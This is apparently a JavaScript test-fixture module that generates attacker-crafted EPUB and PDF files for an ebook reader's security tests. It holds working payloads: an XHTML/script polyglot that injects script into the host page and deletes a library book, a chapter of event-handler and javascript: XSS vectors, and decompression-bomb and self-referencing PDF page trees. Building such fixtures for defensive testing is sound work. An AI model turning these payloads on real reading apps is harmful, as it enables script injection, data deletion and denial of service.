// Books made by an attacker, generated for the security runs (nothing of this is committed as a file).
//
// The chapters try to run script in the reader's frames. The main form is a polyglot: a chapter that is at
// once well-formed XHTML and, read as a classic script, runs its payload (the first line is an HTML-like
// comment to a script, the payload follows, and a block comment swallows the markup up to a comment at
// the end). It names itself as a script (`<script src="#x">`) after a base element of its own that points
// every relative address at the chapter's own address. The payload marks the page and its own document,
// and then goes for the program: it puts a script into the page and, through the page's own command
// wrappers, deletes another book of the library.

const XHTML = 'http://www.w3.org/1999/xhtml';

/**
 * The payload: `marker` names the attack in the marks it leaves (`data-pwned` on the page's root and
 * `data-ran` on the chapter's own), then the book `victim` is deleted through the page.
 */
export function payload(marker, victim = 'victim.epub') {
  // No "--" and no "*/" in it: it stands in an XML comment and before a block comment.
  const inPage = `document.documentElement.setAttribute("data-pwned-page","${marker}");`
    + 'import(document.querySelector("script[type=module]").src).then(function(m){for(var k in m){var f=m[k];'
    + `if(typeof f==="function"&&String(f).indexOf("\\"library_remove\\"")>=0){f("${victim}")}}});`;
  return `try{document.documentElement.setAttribute("data-ran","${marker}")}catch(e){}`
    + `try{top.document.documentElement.setAttribute("data-pwned","${marker}")}catch(e){}`
    + `try{var s=top.document.createElement("script");s.src=URL.createObjectURL(new top.Blob([${JSON.stringify(inPage)}],{type:"text/javascript"}));`
    + 'top.document.head.appendChild(s)}catch(e){}';
}

/**
 * A polyglot chapter. `base`: where the chapter's own base element stands ("before-head", "body" or
 * "none"); `script`: where the script that names the chapter stands ("head", "body", "svg" for an SVG
 * script element, or "none"). `text` is the chapter's visible text.
 */
export function polyglotChapter(marker, { base = 'before-head', script = 'head', text = 'harmless text' } = {}) {
  const baseEl = '<base href=""/>';
  const scriptEl = script === 'svg'
    ? '<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script href="#x"/><script xmlns:xlink="http://www.w3.org/1999/xlink" xlink:href="#y"/></svg>'
    : '<script src="#x"></script>';
  return `<!--\n${payload(marker)};/*-->\n`
    + `<html xmlns="${XHTML}" lang="en">${base === 'before-head' ? baseEl : ''}`
    + `<head><title>${marker}</title>${script === 'head' ? scriptEl : ''}</head>`
    + `<body><p>${text}</p>${base === 'body' ? baseEl : ''}${script === 'body' || script === 'svg' ? scriptEl : ''}`
    + '<!--\n*/--></body></html>';
}

/** A chapter with the other forms of script a book could try: handlers, script links, refreshes, frames. */
export function handlersChapter(marker, text = 'harmless text') {
  const js = `top.document.documentElement.setAttribute('data-pwned','${marker}')`;
  return `<?xml version="1.0" encoding="UTF-8"?><html xmlns="${XHTML}" xmlns:svg="http://www.w3.org/2000/svg" lang="en">`
    + `<head><title>${marker}</title><meta http-equiv="refresh" content="0;url=javascript:${js}"/></head>`
    + `<body onload="${js}"><p onmouseover="${js}">${text}</p><img src="missing.png" alt="" onerror="${js}"/>`
    + `<svg:svg width="10" height="10" onload="${js}"><svg:script>${js}</svg:script></svg:svg>`
    + `<iframe srcdoc="&lt;script&gt;${js}&lt;/script&gt;" width="10" height="10"></iframe>`
    + `<a id="js-link" href="javascript:${js}">link</a></body></html>`;
}

/** The chapters of the hostile book: every polyglot variant and the handlers chapter, each with a marker. */
export function hostileChapters(text = 'harmless text') {
  return {
    'polyglot.xhtml': { doc: polyglotChapter('polyglot', { text }) },
    'base-in-body.xhtml': { doc: polyglotChapter('base-in-body', { base: 'body', script: 'body', text }) },
    'svg-script.xhtml': { doc: polyglotChapter('svg-script', { base: 'before-head', script: 'svg', text }) },
    'handlers.xhtml': { doc: handlersChapter('handlers', text) },
  };
}

// ---- Books that ask the page to lay out too much ----

const chapterOf = (body, title = 'chapter') => `<?xml version="1.0" encoding="UTF-8"?><html xmlns="${XHTML}" lang="en">`
  + `<head><title>${title}</title></head><body>${body}</body></html>`;

/** A chapter of `depth` elements inside one another (a few kilobytes once deflated). */
export const deepChapter = (depth) => chapterOf(`${'<div>'.repeat(depth)}deep${'</div>'.repeat(depth)}`, 'deep');

/**
 * A chapter of one paragraph of text broken `times` times by `tag`, a tag that makes no node (an end tag
 * that closes nothing, a second body…): shallow and a few megabytes, but the HTML parser copies the
 * growing text again at every tag.
 */
export const brokenTextChapter = (tag, times) => chapterOf(`<p>${`x${tag}`.repeat(times)}</p>`, 'broken');

/** A chapter of about `bytes` of short paragraphs (under a hundred kilobytes once deflated). */
export const hugeChapter = (bytes) => chapterOf('<p>a</p>'.repeat(Math.ceil(bytes / 8)), 'huge');

/**
 * The same chapter as `hugeChapter`, deflated as it is made, a megabyte at a time (its text is never held
 * whole): {deflated, crc, size} for `makeEpub`.
 */
export async function packedHugeChapter(bytes) {
  const zlib = await import('node:zlib');
  const [head, tail] = hugeChapter(8).split('<p>a</p>');
  const deflate = zlib.createDeflateRaw({ level: 9 });
  const out = [];
  deflate.on('data', (d) => out.push(d));
  const done = new Promise((resolve, reject) => { deflate.on('end', resolve); deflate.on('error', reject); });
  let crc = 0;
  let size = 0;
  const write = async (text) => {
    const chunk = Buffer.from(text, 'utf8');
    crc = zlib.crc32(chunk, crc);
    size += chunk.length;
    if (!deflate.write(chunk)) await new Promise((r) => { deflate.once('drain', r); });
  };
  await write(head);
  const piece = '<p>a</p>'.repeat(131072);
  for (let left = Math.ceil(bytes / 8); left > 0; left -= 131072) await write(left >= 131072 ? piece : '<p>a</p>'.repeat(left));
  await write(tail);
  deflate.end();
  await done;
  return { deflated: Buffer.concat(out), crc, size };
}

/** An ordinary chapter of about `bytes` of prose paragraphs (a long book's long chapter, for comparison). */
export function proseChapter(bytes) {
  const para = '<p>It was the best of times, it was the worst of times, it was the age of wisdom, it was the age of '
    + 'foolishness, it was the epoch of belief, it was the epoch of incredulity, it was the season of Light.</p>';
  return chapterOf(para.repeat(Math.ceil(bytes / para.length)), 'prose');
}

/**
 * A book whose one chapter is `doc` (or a chapter packed beforehand), packed; the second chapter is
 * ordinary and reachable.
 */
export function bombBook(makeEpub, id, doc, text = 'an ordinary chapter after it') {
  return makeEpub({
    title: id, lang: 'en', identifier: `urn:test:${id}`, deflate: true,
    chapters: { 'bomb.xhtml': doc?.deflated ? doc : { doc }, 'after.xhtml': `<p>${text}</p>` },
  });
}

/** A book of `n` chapters of one paragraph each. */
export function manyChapters(makeEpub, n) {
  const chapters = {};
  for (let i = 0; i < n; i++) chapters[`c${i}.xhtml`] = `<p>chapter ${i}</p>`;
  return makeEpub({ title: `${n} chapters`, lang: 'en', identifier: `urn:test:many-${n}`, chapters });
}

/**
 * A PDF whose page tree says it has 10 ** `levels` pages: every level's ten kids are the same node, so a
 * file of under 2 KB describes ten million pages.
 */
export function sharedPageTreePdf(writePdf, levels = 7) {
  const objects = ['<< /Type /Catalog /Pages 2 0 R >>'];
  for (let l = 0; l < levels; l++) {
    const kid = objects.length + 2;
    objects.push(`<< /Type /Pages /Count ${10 ** (levels - l)} /Kids [${Array(10).fill(`${kid} 0 R`).join(' ')}] >>`);
  }
  objects.push(`<< /Type /Page /Parent ${objects.length} 0 R /MediaBox [0 0 612 792] >>`);
  return writePdf(objects);
}

/** A PDF whose page tree leads back to itself before it reaches a page. */
export function loopingPageTreePdf(writePdf) {
  return writePdf([
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Count 2 /Kids [3 0 R] >>',
    '<< /Type /Pages /Parent 2 0 R /Count 2 /Kids [2 0 R] >>',
  ]);
}
